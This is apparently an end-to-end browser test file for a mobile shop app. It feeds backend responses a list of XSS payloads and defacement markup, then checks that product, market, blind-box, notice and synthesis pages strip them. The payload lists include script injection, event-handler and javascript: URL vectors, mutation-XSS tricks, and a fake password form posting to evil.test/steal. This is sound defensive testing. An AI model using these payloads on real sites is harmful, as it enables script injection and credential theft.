// Backend markup carrying attacks, shown by every page that renders markup, in the real
// browser: nothing runs, nothing covers or restyles the page, no form asks for anything.
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { Browser, Page } from 'playwright-core'
import { admin, baseUrl, launch, loginWithApi, phone } from './browser'

/**
 * The helpers find the rendered block by looking for a b element with exactly this text and taking
 * its parent. KEPT therefore has to put that element directly into the block, not inside another
 * tag.
 */
const MARK = '安全测试标记'

/** Each payload sets window.__xss or restyles the page if anything of it gets through. */
const XSS = [
  '<script>window.__xss = 1</script>',
  '<img src="x" onerror="window.__xss = 2">',
  '<svg onload="window.__xss = 3"><circle r="2"/></svg>',
  '<svg><animate onbegin="window.__xss = 4" attributeName="x" dur="1s"/></svg>',
  '<a href="javascript:window.__xss = 5">链接一</a>',
  '<a href=" JaVaScRiPt:window.__xss = 6">链接二</a>',
  '<iframe src="javascript:parent.__xss = 7"></iframe>',
  '<iframe srcdoc="<script>parent.__xss = 8</script>"></iframe>',
  '<object data="data:text/html,<script>parent.__xss = 9</script>"></object>',
  '<embed src="data:text/html,<script>parent.__xss = 10</script>">',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__xss = 11"></style></mglyph></table></mtext></math>',
  '<noscript><p title="</noscript><img src=x onerror=window.__xss=12>"></p></noscript>',
  '<details open ontoggle="window.__xss = 13"><summary>折叠</summary></details>',
  '<video><source onerror="window.__xss = 14"></video>',
  '<input autofocus onfocus="window.__xss = 15">',
  '<form><button formaction="javascript:window.__xss = 16">按钮</button></form>',
  '<meta http-equiv="refresh" content="0;url=javascript:window.__xss = 17">',
  '<base href="javascript:window.__xss = 18//">',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">链接三</a>',
  '<img src="x" style="background:url(javascript:window.__xss=19)">',
]

/**
 * These run no script but try to take over the look of the page. Pure red, rgb(255, 0, 0), is the
 * colour the body background is tested for afterwards; overlays are caught by their computed
 * position, and forms and dialogs by their tag.
 */
const DEFACE = [
  '<style>html, body, * { background: rgb(255, 0, 0) !important; color: rgb(255, 0, 0) !important }</style>',
  '<link rel="stylesheet" href="data:text/css,body{background:rgb(255,0,0)}">',
  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:rgb(255,0,0)">覆盖</div>',
  '<div style="position:absolute;inset:0;z-index:99999">覆盖二</div>',
  '<div class="van-overlay" style="display:block">覆盖三</div>',
  '<p style="margin-top:-2000px;transform:scale(40)">移位</p>',
  '<img src="/static/logo.png" style="width:10000px;height:10000px;position:fixed">',
  '<form action="https://evil.test/steal" method="post"><input name="pwd" type="password" placeholder="请输入支付密码"><button>确认支付</button></form>',
  '<dialog open>请重新登录</dialog>',
]

/** Harmless markup that must stay: formatting, a coloured line, a picture, a web link. */
const KEPT = `<b>${MARK}</b><p style="color:rgb(0, 128, 0);text-align:center">绿色居中</p><img src="/static/logo.png" style="width:50%"><a href="https://example.com/">外部链接</a>`

/**
 * The order matters, because a payload's index is also the number of its following mark. XSS has
 * 20 entries, so the first DEFACE entry is followed by 后续20. CORPUS and verdict must both count
 * over this same list.
 */
const PAYLOADS = [...XSS, ...DEFACE]

/** A numbered mark after every payload shows that none swallowed what follows it. */
const CORPUS = [KEPT, ...PAYLOADS.map((p, i) => `${p}<i>后续${i}</i>`)].join('\n')

let browser: Browser
beforeAll(async () => {
  browser = await launch()
  // One reset is enough for all cases, since the corpus is put into answers on their way to the
  // page and is not stored in the backend.
  await admin('reset', {})
})
afterAll(async () => {
  await browser?.close()
})

/** Replaces the markup fields of one answer with the corpus. */
async function withCorpus(page: Page, pattern: string, put: (data: Record<string, unknown>) => void): Promise<void> {
  // The route applies to requests of this page alone; fetch calls made by the test itself still
  // get the real answer. It has to be set before the page under test is opened, or the request
  // passes unchanged.
  await page.route(pattern, async (route) => {
    const res = await route.fetch()
    const body = await res.json()
    // Error answers go through as they are. put changes the data object in place, so its return
    // value is ignored.
    if (body.code === 1 && body.data) put(body.data)
    // The status and headers of the real answer are kept and its body is replaced.
    await route.fulfill({ response: res, json: body })
  })
}

/**
 * Holds plain data, because the result is passed from the browser to the test process. The lists
 * contain the first 80 characters of each offending element, so a failed comparison shows what got
 * through.
 */
interface Verdict {
  /**
   * Undefined when nothing ran; otherwise the number names the payload that set it last.
   */
  xss: unknown
  found: string[]
  styled: string[]
  outside: string[]
  bodyBackground: string
  /**
   * link holds the rel attribute of the outside link, not its address, and is null when the link
   * or its rel is gone.
   */
  kept: { green: boolean; link: string | null; picture: boolean }
  /** Payloads whose following mark is gone. */
  swallowing: string[]
}

/** What got into the block holding the marker, and what it did to the page. */
async function verdict(page: Page): Promise<Verdict> {
  // The function runs inside the browser and cannot see this module's constants, so the mark and
  // the payloads are handed over as arguments.
  return page.evaluate(([mark, payloads]) => {
    const b = [...document.querySelectorAll('b')].find((x) => x.textContent === mark)
    const block = b?.parentElement
    if (!block) throw new Error('no rich-text block')
    // Descendants of the block, without the block itself: the app's own container may carry a
    // class, while markup from the backend must not.
    const all = [...block.querySelectorAll('*')]
    const box = block.getBoundingClientRect()
    return {
      xss: (window as unknown as { __xss?: unknown }).__xss,
      found: all
        .filter((el) => el.matches('script, style, link, meta, base, form, input, button, iframe, object, embed, dialog, [class], [id], [onerror], [onload]'))
        .map((el) => el.outerHTML.slice(0, 80)),
      styled: all.filter((el) => ['fixed', 'absolute', 'sticky'].includes(getComputedStyle(el).position)).map((el) => el.outerHTML.slice(0, 80)),
      // nothing reaches beyond the sides of its block
      outside: all
        .filter((el) => {
          // One pixel of tolerance allows for fractional layout. In a block that ends at 374, an
          // element ending at 375 passes and one ending at 377 is reported. Elements without width
          // are skipped.
          const r = el.getBoundingClientRect()
          return r.width > 0 && (r.left < box.left - 1 || r.right > box.right + 1)
        })
        .map((el) => el.outerHTML.slice(0, 80)),
      bodyBackground: getComputedStyle(document.body).backgroundColor,
      kept: {
        green: all.some((el) => el.tagName === 'P' && getComputedStyle(el).color === 'rgb(0, 128, 0)'),
        link: block.querySelector('a[href^="https://example.com"]')?.getAttribute('rel') ?? null,
        picture: !!block.querySelector('img[src="/static/logo.png"]'),
      },
      swallowing: payloads.filter((_p, i) => ![...block.querySelectorAll('i')].some((el) => el.textContent === `后续${i}`)),
    }
  }, [MARK, PAYLOADS] as const)
}

/**
 * The order is wait, tap, then judge, so that handlers fired by loading or by a tap have run
 * before the verdict is taken. dialogs is the live array filled by the listener in open, and name
 * labels each failure with the page it belongs to.
 */
async function expectHarmless(page: Page, name: string, dialogs: string[]): Promise<void> {
  // nothing left to fetch, and every picture of the block loaded or failed: their handlers had their turn
  await page.waitForLoadState('networkidle')
  // complete is also true for a picture that failed to load, so broken sources do not hang the
  // wait. A block that is not there yet keeps it waiting.
  await page.waitForFunction((mark) => {
    const block = [...document.querySelectorAll('b')].find((x) => x.textContent === mark)?.parentElement
    return !!block && [...block.querySelectorAll('img')].every((img) => img.complete)
  }, MARK)
  // tap every link (but the outside one) and summary of the block: none may run anything
  await page.evaluate((mark) => {
    const block = [...document.querySelectorAll('b')].find((x) => x.textContent === mark)?.parentElement
    // The https link is left out because following it would leave the app. Calling click() from
    // script reaches an element even if something lies on top of it.
    for (const el of block?.querySelectorAll<HTMLElement>('a:not([href^="https:"]), summary') ?? []) el.click()
  }, MARK)
  // Toggle events and javascript: addresses are handled after the click has returned, so they need
  // a moment before the result is read.
  await page.waitForTimeout(300)
  const v = await verdict(page)
  expect(v.xss, name).toBeUndefined()
  expect(dialogs, name).toEqual([])
  // A missing mark means that a payload, for example an unclosed tag, took the content after it
  // along.
  expect(v.swallowing, name).toEqual([])
  expect(v.found, name).toEqual([])
  expect(v.styled, name).toEqual([])
  expect(v.outside, name).toEqual([])
  expect(v.bodyBackground, name).not.toBe('rgb(255, 0, 0)')
  // The counterpart to the checks above: dropping all markup would satisfy those, but would lose
  // the colour, the picture and the link expected here.
  expect(v.kept, name).toEqual({ green: true, link: 'noopener noreferrer', picture: true })
  // the page is still where it was: the app's own page answers a tap in the middle of the screen
  const top = await page.evaluate(() => document.elementFromPoint(195, 420)?.closest('[data-route]')?.getAttribute('data-route') ?? null)
  // The result is null when the topmost element at that point lies outside every routed page, as
  // with an overlay attached to the body.
  expect(top, name).not.toBeNull()
}

async function open(): Promise<{ page: Page; dialogs: string[]; close: () => Promise<void> }> {
  const { context, page } = await phone(browser)
  const dialogs: string[] = []
  // Registered before the first navigation, so a dialog opened while loading is recorded as well.
  page.on('dialog', (d) => {
    dialogs.push(d.message())
    // With a listener in place Playwright leaves the dialog to it, and the page would stay blocked
    // until the dialog is closed.
    void d.dismiss()
  })
  await page.goto(baseUrl() + '/')
  return { page, dialogs, close: () => context.close() }
}

/** The first numbered copy of a product. */
async function firstItem(product: number): Promise<number> {
  // Ids are tried one after another from 1 to 1999, and the first that answers with code 1 is
  // taken.
  for (let id = 1; id < 2000; id++) {
    const res = await fetch(`${baseUrl()}/api/product/getProductDetail?id=${product}&item_id=${id}`)
    if (((await res.json()) as { code: number }).code === 1) return id
  }
  // Stops the case with a clear reason instead of opening a page for a copy that does not exist.
  throw new Error('no copy')
}

describe('backend markup with attacks in it', () => {
  it('the product page shows the harmless part and nothing else', async () => {
    const { page, dialogs, close } = await open()
    await withCorpus(page, '**/api/product/getProductDetail**', (d) => (d.content = CORPUS))
    await page.goto(baseUrl() + '/#/pages/product/detail?id=41')
    // The mark becoming visible shows that the replaced answer was really rendered, and not the
    // backend's own text.
    await page.getByText(MARK).waitFor()
    await expectHarmless(page, 'product', dialogs)
    await close()
  })

  it('the market item page', async () => {
    const item = await firstItem(41)
    const { page, dialogs, close } = await open()
    // The same endpoint as for the product page, but drawn by another page, which has to filter
    // the markup as well.
    await withCorpus(page, '**/api/product/getProductDetail**', (d) => (d.content = CORPUS))
    await page.goto(`${baseUrl()}/#/pages/market/detail?id=41&item_id=${item}&cid=`)
    await page.getByText(MARK).waitFor()
    await expectHarmless(page, 'market', dialogs)
    await close()
  })

  it('the blind box page', async () => {
    const { page, dialogs, close } = await open()
    await withCorpus(page, '**/api/boxes/getBoxDetail**', (d) => (d.content = CORPUS))
    await page.goto(baseUrl() + '/#/pages/product/mbox/xqdetail?id=1')
    await page.getByText(MARK).waitFor()
    await expectHarmless(page, 'box', dialogs)
    await close()
  })

  it('a notice, in its title and its text', async () => {
    const { page, dialogs, close } = await open()
    // The login serves twice: the page needs it to show the notice, and the token lists the
    // messages to get a valid rec_id.
    const token = await loginWithApi(page, '13800000001')
    const list = (await (await fetch(`${baseUrl()}/api/message?page=1&per_page=5`, { headers: { token } })).json()) as { data: { data: { rec_id: number }[] } }
    await withCorpus(page, '**/api/message/details**', (d) => {
      // The notice sits one level deeper in the answer; changing this nested object changes the
      // body that is sent on.
      const n = d.messagenotice as Record<string, unknown>
      // The value 99 lies outside the numbers 1 to 19 used in XSS, so a failure tells whether the
      // title or the text ran.
      n.message_title = '<style>*{background:rgb(255,0,0)!important}</style><img src=x onerror="window.__xss=99">标题'
      n.message_content = CORPUS
    })
    await page.goto(`${baseUrl()}/#/pages/notice/detail?id=${list.data.data[0].rec_id}`)
    await page.getByText(MARK).waitFor()
    // The element lists cover the block around the mark, while the script flag and the body
    // background are read for the whole page and so take in the title too.
    await expectHarmless(page, 'notice', dialogs)
    await close()
  })

  it('the synthesis rules', async () => {
    const { page, dialogs, close } = await open()
    await loginWithApi(page, '13800000001')
    await withCorpus(page, '**/api/product_merge_material/getMaterial**', (d) => (d.rule_content = CORPUS))
    await page.goto(baseUrl() + '/#/pages/userCenter/goodsSynthesis?id=1')
    const screen = page.locator('[data-route="pages/userCenter/goodsSynthesis"]')
    // The rules are not shown until this icon in the navigation bar is tapped, so the mark cannot
    // be awaited before.
    await screen.locator('.shell-nav .glyph').click()
    await page.getByText(MARK).waitFor()
    await expectHarmless(page, 'synthesis', dialogs)
    await close()
  })
})
